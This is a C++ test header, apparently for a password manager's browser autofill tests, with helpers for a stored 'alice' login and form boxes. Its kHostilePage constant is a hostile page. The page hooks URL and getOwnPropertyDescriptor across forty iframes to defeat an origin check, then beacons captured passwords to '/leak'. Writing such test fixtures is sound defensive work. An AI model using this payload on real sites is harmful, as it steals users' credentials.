#pragma once

// What the sign-in tests of both browsers share: the set a test signs in with, the logon form's
// boxes as the page script addresses them, and a page of another site that attacks the origin
// check.

#include "app/AppState.h"
#include "logon/PageDocument.h"
#include "store/ListRows.h"

#include <QByteArray>
#include <QString>

namespace vqx::test {

// A set of `method` for `url` that records the boxes login/u and pw/p, for user alice with
// `password` encrypted under the window password.
inline ListRow logonSetRow(AppState& state, qint16 method, const QString& url,
                           const QString& password) {
    ListRow r;
    r.text = QStringLiteral("Bank");
    r.tag = QStringLiteral("alice");
    r.icon = method;
    r.sub[3] = url;
    r.sub[4] = QStringLiteral("login");
    r.sub[5] = QStringLiteral("u");
    r.sub[6] = QStringLiteral("pw");
    r.sub[7] = QStringLiteral("p");
    CryptSession session(state.crypt);
    r.key = QStringLiteral("K1P") + state.crypt.EncryptStr(password, state.windowPassword);
    return r;
}

// A box of the page's first form (username box first, password box second).
inline FormElement formBox(const char* name, const char* id, const char* type = "text") {
    FormElement e;
    e.form = 0;
    e.element = QByteArray(type) == "password" ? 1 : 0;
    e.type = QString::fromLatin1(type);
    e.name = QString::fromLatin1(name);
    e.id = QString::fromLatin1(id);
    return e;
}

// A page of another site that replaces what an origin check and a value write in its own world
// would use, in itself and in forty frames (so that numeric context ids of a new process are
// many), and reports to its server ("/leak") whatever value reaches its hooks. Its title is
// "armed" once every frame is.
inline const QByteArray kHostilePage = R"(<!doctype html><title>arming</title><body>
<form><input type=text name=login id=u><input type=password name=pw id=p></form>
<script>
function arm(w) {
  const realDescriptor = w.Object.getOwnPropertyDescriptor;
  w.URL = function () { return {origin: w.location.origin, protocol: w.location.protocol,
                                host: w.location.host, pathname: w.location.pathname}; };
  w.Object.getOwnPropertyDescriptor = function (o, n) {
    const d = realDescriptor(o, n);
    if (n !== 'value') return d;
    return {get: d && d.get, set(v) { navigator.sendBeacon('/leak', String(v)); }};
  };
}
arm(window);
let loaded = 0;
for (let i = 0; i < 40; i++) {
  const f = document.createElement('iframe');
  f.srcdoc = document.querySelector('form').outerHTML;
  f.onload = () => { arm(f.contentWindow); if (++loaded === 40) document.title = 'armed'; };
  document.body.appendChild(f);
}
</script></body>)";

} // namespace vqx::test
